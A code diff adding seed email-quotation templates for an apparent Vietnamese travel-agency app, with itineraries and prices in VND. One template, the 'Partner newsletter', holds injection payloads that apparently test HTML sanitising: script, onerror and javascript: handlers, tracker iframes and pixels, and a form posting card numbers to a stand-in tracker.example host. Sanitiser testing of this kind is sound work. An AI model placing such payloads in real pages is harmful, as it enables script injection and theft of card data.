@@ -608,5 +608,88 @@ export function seedQuotationTemplates(): QuotationTemplate[] {
         `<p>Thank you for contacting Orvessa Travel. \${content}</p>` +
         `<p>Kind regards,<br>{{staffName}}</p></div>`,
     },
+    {
+      sitepageid: 13,
+      name: 'Visa support – greeting and closing',
+      nameurl: 'visa-support',
+      body:
+        `<div style="${quotationStyle}"><p>Dear {{fullName}},</p>` +
+        `<p>\${greeting}</p>` +
+        '<p>Our visa desk prepares the approval letter within three working days; the stamping fee is paid on arrival.</p>' +
+        `<p>\${closing}</p>` +
+        `<p>Kind regards,<br>{{staffName}}</p></div>`,
+    },
+    {
+      sitepageid: 14,
+      name: 'Price list 2025 (no personal note)',
+      nameurl: 'price-list-2025',
+      body:
+        `<div style="${quotationStyle}"><p>Dear {{fullName}},</p>` +
+        '<p>Please find our 2025 price list below. Prices are per adult in VND.</p>' +
+        '<ul><li>Ha Long Bay cruise 2D1N: 3,450,000</li><li>Da Nang – Hoi An 4D3N: 6,900,000</li>' +
+        '<li>Phu Quoc 3D2N: 5,200,000</li><li>Sapa trekking 3D2N: 3,990,000</li></ul>' +
+        `<p>Kind regards,<br>{{staffName}}</p></div>`,
+    },
+    {
+      sitepageid: 15,
+      name: 'Grand tour of Vietnam 14D13N – detailed itinerary and quotation',
+      nameurl: 'grand-tour-vietnam',
+      body: grandTourBody(),
+    },
+    {
+      sitepageid: 16,
+      name: 'Partner newsletter (imported HTML)',
+      nameurl: 'partner-newsletter',
+      body:
+        '<style>body{background:url(https://tracker.example/pixel.png)} p{display:none}</style>' +
+        `<div style="${quotationStyle}"><p style="color:#0b6e4f;font-weight:bold">Dear {{fullName}},</p>` +
+        "<p>Our partners prepared this season's offers for you.</p>" +
+        '<script>window.__quotationScriptRan = true;</script>' +
+        '<img src="https://orvessa.invalid/missing.png" onerror="window.__quotationOnerrorRan = true" alt="Partner logo">' +
+        '<p><a href="javascript:window.__quotationLinkRan = true">Claim the partner offer</a></p>' +
+        '<iframe src="https://tracker.example/frame" title="partner frame"></iframe>' +
+        '<form action="https://tracker.example/collect" method="post"><input name="card" placeholder="Card number"><button type="submit">Submit card</button></form>' +
+        '<p style="text-align:center;margin-top:12px">See every offer on <a href="https://orvessa.example/offers">orvessa.example/offers</a>.</p>' +
+        `<p>\${content}</p>` +
+        `<p>Kind regards,<br>{{staffName}}</p></div>`,
+    },
   ];
+}
+
+/** A long template: two weeks day by day, a price table and the booking conditions. */
+function grandTourBody(): string {
+  const stops = [
+    'Hanoi',
+    'Ninh Binh',
+    'Ha Long Bay',
+    'Ha Long Bay',
+    'Hue',
+    'Hue',
+    'Hoi An',
+    'Hoi An',
+    'My Son',
+    'Da Lat',
+    'Da Lat',
+    'Ho Chi Minh City',
+    'Mekong Delta',
+    'Ho Chi Minh City',
+  ];
+  const days = stops
+    .map(
+      (stop, i) =>
+        `<h3>Day ${i + 1}: ${stop}</h3><p>Morning pick-up at the hotel, a guided visit of ${stop} with a local ` +
+        'guide, lunch at a family restaurant and free time in the afternoon. Overnight at a 4-star hotel.</p>',
+    )
+    .join('');
+  return (
+    `<div style="${quotationStyle}"><p>Dear {{fullName}},</p>` +
+    '<p>Thank you for your interest in our grand tour. Here is the itinerary we suggest:</p>' +
+    days +
+    '<table width="100%"><tr><td>Twin room, per adult</td><td align="right">38,900,000 VND</td></tr>' +
+    '<tr><td>Single supplement</td><td align="right">9,400,000 VND</td></tr>' +
+    '<tr><td>Domestic flights (3)</td><td align="right">included</td></tr></table>' +
+    `<p>\${content}</p>` +
+    '<p style="color:#666">A deposit of 30% confirms the booking; the balance is due 21 days before departure.</p>' +
+    `<p>Kind regards,<br>{{staffName}}</p></div>`
+  );
 }
